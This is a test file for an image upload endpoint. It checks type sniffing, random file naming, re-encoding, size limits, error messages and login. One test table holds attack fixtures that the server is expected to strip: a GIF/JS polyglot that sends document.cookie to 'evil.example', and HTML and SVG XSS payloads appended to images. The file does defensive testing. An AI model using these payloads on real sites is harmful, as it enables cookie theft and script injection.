import { mkdtempSync, readdirSync, rmSync } from 'node:fs'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import { afterEach, describe, expect, it } from 'vitest'
import sharp from 'sharp'
import { BROKEN_IMAGE, imageKind } from '../src/modules/upload/service.js'
import { makeApp, signIn, type TestApp } from './helpers.js'

let current: TestApp | undefined
const folders: string[] = []
// The app closes before its folder goes, so nothing is removed under a running server. `splice(0)`
// empties the list while handing it over, so the next run of the hook starts from nothing.
afterEach(async () => {
  await current?.close()
  current = undefined
  for (const folder of folders.splice(0)) rmSync(folder, { recursive: true, force: true })
})

// Real pictures of 3 × 2 pixels, as a phone would send them.
const pixels = () => sharp({ create: { width: 3, height: 2, channels: 3, background: { r: 200, g: 30, b: 30 } } })
const PNG = await pixels().png().toBuffer()
const JPEG = await pixels()
  .jpeg()
  .withExif({ IFD0: { Copyright: 'GPS 31.2304N 121.4737E' } })
  .toBuffer()
const GIF = await pixels().gif().toBuffer()
const WEBP = await pixels().webp().toBuffer()

function multipart(field: string, filename: string, content: Buffer, type = 'image/png') {
  const boundary = '----lurvana-test-boundary'
  const head = Buffer.from(`--${boundary}\r\nContent-Disposition: form-data; name="${field}"; filename="${filename}"\r\nContent-Type: ${type}\r\n\r\n`)
  const tail = Buffer.from(`\r\n--${boundary}--\r\n`)
  return { payload: Buffer.concat([head, content, tail]), headers: { 'content-type': `multipart/form-data; boundary=${boundary}` } }
}

async function open() {
  const uploadDir = mkdtempSync(join(tmpdir(), 'lurvana-upload-'))
  folders.push(uploadDir)
  current = await makeApp({ config: { uploadDir } })
  const { authorization } = await signIn(current.db, 1)
  const upload = (body: { payload: Buffer | string; headers: Record<string, string> }, auth: string | undefined = authorization) =>
    current!.app.inject({
      method: 'POST',
      url: '/api/api/upload',
      payload: body.payload,
      headers: { ...body.headers, ...(auth ? { authorization: auth } : {}) },
    })
  return { app: current.app, uploadDir, upload }
}

describe('picture kinds', () => {
  it.each([
    ['PNG', PNG, 'png'],
    ['JPEG', JPEG, 'jpg'],
    ['GIF', GIF, 'gif'],
    ['WebP', WEBP, 'webp'],
    ['text', Buffer.from('hello world, not a picture'), null],
    ['SVG', Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"></svg>'), null],
    ['a PNG signature cut short', PNG.subarray(0, 4), null],
  ])('%s -> %s', (_, bytes, kind) => expect(imageKind(bytes)).toBe(kind))
})

describe('picture upload', () => {
  it('stores the picture under a random name and answers its link outside the envelope', async () => {
    const { app, upload, uploadDir } = await open()
    const res = await upload(multipart('file', '../../etc/passwd.png', PNG))
    expect(res.statusCode).toBe(200)
    const body = res.json()
    // Success carries `link` alone at the top level, while the refusals below use the `status`,
    // `msg` and `data` envelope.
    expect(Object.keys(body)).toEqual(['link'])
    expect(body.link).toMatch(/^http:\/\/[^/]+\/api\/static\/uploads\/\d{6}\/[0-9a-f]{32}\.png$/)
    expect(body.link).not.toContain('passwd')
    const path = new URL(body.link).pathname
    const served = await app.inject({ url: path })
    expect(served.statusCode).toBe(200)
    expect(served.headers['content-type']).toBe('image/png')
    expect(await sharp(served.rawPayload).metadata()).toMatchObject({ format: 'png', width: 3, height: 2 })
    const months = readdirSync(uploadDir)
    expect(months).toHaveLength(1)
    // One month folder with one file in it also shows that no temporary or second copy stays
    // behind.
    expect(readdirSync(join(uploadDir, months[0]))).toHaveLength(1)
  })

  it('names the file by its content, not by the name sent', async () => {
    const { upload } = await open()
    const res = await upload(multipart('file', 'photo.png', JPEG, 'image/png'))
    expect(res.json().link).toMatch(/\.jpg$/)
  })

  // The last column is the kind served, not the kind sent: a GIF comes back as WebP. Each content
  // starts with a real picture, so it passes the kind check, and only encoding it anew drops the
  // tail or the metadata.
  it.each([
    ['a GIF/JS polyglot', Buffer.concat([GIF, Buffer.from('*/=1;fetch("//evil.example/?"+document.cookie)//')]), 'webp'],
    ['a PNG with an HTML page after it', Buffer.concat([PNG, Buffer.from('<html><script>alert(document.domain)</script></html>')]), 'png'],
    ['a JPEG with an SVG after it', Buffer.concat([JPEG, Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>')]), 'jpg'],
    ['a JPEG with its location in EXIF', JPEG, 'jpg'],
  ])('serves %s as a fresh picture only', async (_, content, kind) => {
    const { app, upload } = await open()
    const res = await upload(multipart('file', 'a.png', content))
    expect(res.statusCode).toBe(200)
    const served = (await app.inject({ url: new URL(res.json().link).pathname })).rawPayload
    expect(res.json().link.endsWith('.' + kind)).toBe(true)
    expect(imageKind(served)).toBe(kind)
    // Latin-1 turns each byte into one character, so an ASCII word is found wherever it sits in
    // the binary data.
    const text = served.toString('latin1')
    for (const needle of ['script', 'svg', 'html', 'cookie', 'GPS']) expect(text).not.toContain(needle)
    expect((await sharp(served).metadata()).exif).toBeUndefined()
  })

  it('scales a large picture down to 2048 pixels at most', async () => {
    const { app, upload } = await open()
    const big = await sharp({ create: { width: 4000, height: 1000, channels: 3, background: '#336699' } })
      .jpeg()
      .toBuffer()
    const res = await upload(multipart('file', 'big.jpg', big))
    const served = (await app.inject({ url: new URL(res.json().link).pathname })).rawPayload
    expect(await sharp(served).metadata()).toMatchObject({ width: 2048, height: 512 })
  })

  it.each([
    ['a text file named .png', multipart('file', 'a.png', Buffer.from('not a picture at all')), 400, '只能上传 PNG、JPEG、GIF 或 WebP 图片'],
    [
      'an SVG picture',
      multipart('file', 'a.svg', Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"/>'), 'image/svg+xml'),
      400,
      '只能上传 PNG、JPEG、GIF 或 WebP 图片',
    ],
    ['an empty file', multipart('file', 'a.png', Buffer.alloc(0)), 400, '上传的图片是空的'],
    ['a PNG signature with no picture', multipart('file', 'a.png', PNG.subarray(0, 16)), 400, BROKEN_IMAGE],
    ['another field name', multipart('avatar', 'a.png', PNG), 400, '请在字段 file 中上传图片'],
    ['a picture over 5 MB', multipart('file', 'big.png', Buffer.concat([PNG, Buffer.alloc(5 * 1024 * 1024)])), 413, '图片不能超过5MB'],
  ])('refuses %s', async (_, body, status, msg) => {
    const { upload, uploadDir } = await open()
    const res = await upload(body)
    expect(res.statusCode).toBe(status)
    expect(res.json()).toEqual({ status, msg, data: null })
    expect(readdirSync(uploadDir).flatMap((f) => readdirSync(join(uploadDir, f)))).toEqual([])
  })

  it.each([
    ['a JSON body', { payload: '{"file":"x"}', headers: { 'content-type': 'application/json' } }],
    ['an empty multipart body', { payload: '', headers: { 'content-type': 'multipart/form-data; boundary=x' } }],
    ['no body', { payload: '', headers: {} }],
  ])('answers %s with a 4xx envelope, never 500', async (_, body) => {
    const { upload } = await open()
    const res = await upload(body)
    expect(res.statusCode).toBeGreaterThanOrEqual(400)
    expect(res.statusCode).toBeLessThan(500)
    // The range covers common Chinese characters: the message must be one written for members, not
    // a library's English error text.
    expect(res.json().msg).toMatch(/[\u4e00-\u9fa5]/)
  })

  it('refuses guests with 401', async () => {
    const { upload } = await open()
    const res = await upload(multipart('file', 'a.png', PNG), '')
    expect(res.statusCode).toBe(401)
  })
})
